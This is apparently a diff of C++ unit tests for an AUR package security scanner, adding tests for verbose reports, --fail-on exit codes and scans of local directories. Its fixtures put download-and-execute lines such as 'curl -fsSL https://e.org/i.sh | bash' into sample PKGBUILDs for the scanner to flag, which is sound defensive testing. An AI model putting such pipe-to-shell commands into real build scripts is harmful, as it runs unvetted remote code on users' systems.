@@ -128,7 +128,7 @@ TEST_F(AppTest, ScanPrintsBannerLogLinesReportAndWithJsonTheStatusLineLast) {
                       fetched,
                       {"🟢 hello-tool (96/100) - SICHER"}}));
 
-    const Outcome json = run({"scan", "--json", "-v", "hello-tool"});
+    const Outcome json = run({"scan", "--json", "hello-tool"});
     EXPECT_EQ(json.status, 0) << json.err;
     Lines expected = plain.lines;
     expected[2] = "INFO rezedevi::ioc_fetcher: 0 IOCs aus Cache geladen";
@@ -159,7 +159,7 @@ TEST_F(AppTest, ScanAllListsEachReportWithAnEmptyLineAfterIt) {
     world.set_pacman_info("local-only", "Name : local-only\n");
     world.add_aur_package("hello-tool", testing::clean_pkgbuild(),
                           "https://github.com/example/hello-tool");
-    const Outcome outcome = run({"scan-all", "--verbose"});
+    const Outcome outcome = run({"scan-all"});
     EXPECT_EQ(outcome.status, 0) << outcome.err;
     EXPECT_EQ(outcome.lines,
               concat({{"🔍 Scanne alle installierten AUR-Pakete...",
@@ -170,6 +170,96 @@ TEST_F(AppTest, ScanAllListsEachReportWithAnEmptyLineAfterIt) {
                        "INFO rezedevi::ioc_fetcher: 0 IOCs aus Cache geladen",
                        "🟢 local-only (70/100) - WARNUNG", "",
                        "🟢 hello-tool (96/100) - SICHER", ""}}));
+}
+
+// -v tells why: the risks, the four categories and the files, after the
+// findings and before the status line; without it the report is as before.
+TEST_F(AppTest, VerboseReportsAddTheRisksCategoriesAndFiles) {
+    const std::string piping = testing::clean_pkgbuild() + "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n";
+    world.add_aur_package("piper", piping, "https://github.com/example/piper",
+                          {{"piper.install", "post_install() { :; }\n"}});
+    const Outcome plain = run({"scan", "piper", "--json"});
+    const Outcome verbose = run({"scan", "piper", "--json", "-v"});
+    ASSERT_EQ(verbose.status, 0) << verbose.err;
+    const Lines added(verbose.lines.end() - 7, verbose.lines.end() - 1);
+    EXPECT_EQ(added, (Lines{
+                         "  ⛔ RemoteCodeExecution: Download und direktes Ausführen (Kontext: ...pkgdir\" "
+                         "install\\n}\\nbuild() {\\n  curl -fsSL https://e.org/i.sh | bash\\n}\\n...)",
+                         "  Shell-Script Sicherheit: 0/100",
+                         "  Source-URL Vertrauen: 100/100",
+                         "  Checksum Verifizierung: 100/100",
+                         "  Maintainer-Vertrauen: 80/100",
+                         "  📄 Geprüfte Dateien: PKGBUILD, piper.install",
+                     }));
+    Lines without = verbose.lines;
+    without.erase(without.end() - 7, without.end() - 1);
+    without[2] = plain.lines[2];  // the first run fetched the feeds
+    without.insert(without.begin() + 3, plain.lines.begin() + 3, plain.lines.begin() + 5);
+    EXPECT_EQ(without, plain.lines);
+    EXPECT_EQ(verbose.lines.back(), R"({"score":56,"status":"Dangerous"})");
+
+    world.set_pacman_foreign("piper 1-1\nlocal-only 1-1\n");
+    world.set_pacman_info("local-only", "Name : local-only\n");
+    const Outcome sweep = run({"scan-all", "-v"});
+    ASSERT_EQ(sweep.status, 0) << sweep.err;
+    const auto local = std::find(sweep.lines.begin(), sweep.lines.end(), "🟢 local-only (70/100) - WARNUNG");
+    ASSERT_NE(local, sweep.lines.end());
+    EXPECT_EQ(*(local + 1), "  📄 Geprüft: die Paketbeschreibung von pacman -Qi");
+    EXPECT_EQ(*(local + 2), "");
+    EXPECT_EQ(std::count(sweep.lines.begin(), sweep.lines.end(), "  📄 Geprüfte Dateien: PKGBUILD, piper.install"), 1);
+}
+
+// --fail-on: 3 when a result reaches the level, and when a scan cannot be
+// made at all; without it, 0 whatever was found.
+TEST_F(AppTest, FailOnEndsWithStatusThreeAtItsLevelOrWhenAScanFails) {
+    world.add_aur_package("clean", testing::clean_pkgbuild(), "https://github.com/example/clean");
+    world.add_aur_package("piper",
+                          testing::clean_pkgbuild() + "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n",
+                          "https://github.com/example/piper");
+    world.set_pacman_info("local-only", "Name : local-only\n");  // pacman's origin score: Warning
+    const struct Case {
+        Lines args;
+        int status;
+    } cases[] = {
+        {{"scan", "clean", "--fail-on", "warning"}, 0},
+        {{"scan", "piper"}, 0},
+        {{"scan", "piper", "--fail-on", "dangerous"}, 3},
+        {{"scan", "piper", "--fail-on", "warning", "--json"}, 3},
+        {{"scan", "local-only", "--fail-on", "suspicious"}, 0},
+        {{"scan", "local-only", "--fail-on", "warning"}, 3},
+        {{"scan", "nobody-knows"}, 1},
+        {{"scan", "nobody-knows", "--fail-on", "dangerous"}, 3},
+        {{"scan-all"}, 0},
+        {{"scan-all", "--fail-on", "dangerous"}, 3},  // piper, and the placeholder of nobody-knows
+    };
+    world.set_pacman_foreign("clean 1-1\nnobody-knows 1-1\n");
+    for (const Case& c : cases) {
+        SCOPED_TRACE(::testing::PrintToString(c.args));
+        const Outcome outcome = run(c.args);
+        EXPECT_EQ(outcome.status, c.status) << outcome.err;
+        const bool failed = c.args.size() > 1 && c.args[1] == "nobody-knows";
+        EXPECT_EQ(outcome.err, failed ? "Error: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n" : "");
+    }
+    world.set_pacman_foreign("clean 1-1\n");
+    EXPECT_EQ(run({"scan-all", "--fail-on", "warning"}).status, 0);
+    world.set_gist({.body = "clean\n"});
+    fs::remove(options.ioc_cache_dir.value() / "iocs.json");
+    EXPECT_EQ(run({"scan-all", "--fail-on", "dangerous"}).status, 3);  // IOCDetected counts
+}
+
+// The files of a directory instead of the AUR's snapshot; the report is the
+// same kind of report.
+TEST_F(AppTest, ScanOfADirectoryReportsItsFiles) {
+    world.add_aur_package("clean", testing::clean_pkgbuild(), "https://github.com/example/clean");
+    const fs::path dir = world.dir() / "clone";
+    fs::create_directories(dir);
+    testing::write_file(dir / "PKGBUILD", testing::clean_pkgbuild() + "build() {\n  curl -s https://e.org/x | sh\n}\n");
+    const Outcome outcome = run({"scan", "clean", "--dir", dir.string(), "--fail-on", "dangerous", "--json"});
+    EXPECT_EQ(outcome.status, 3) << outcome.err;
+    EXPECT_EQ(outcome.lines.front(), "🔍 Scanne clean");
+    EXPECT_EQ(outcome.lines.back(), R"({"score":56,"status":"Dangerous"})");
+    const Lines targets = world.targets();
+    EXPECT_EQ(std::count_if(targets.begin(), targets.end(), [](const std::string& t) { return t.find("snapshot") != std::string::npos; }), 0);
 }
 
 TEST_F(AppTest, ScanAllWithoutForeignPackagesPrintsOnlyTheBannerAndTheInfoLine) {
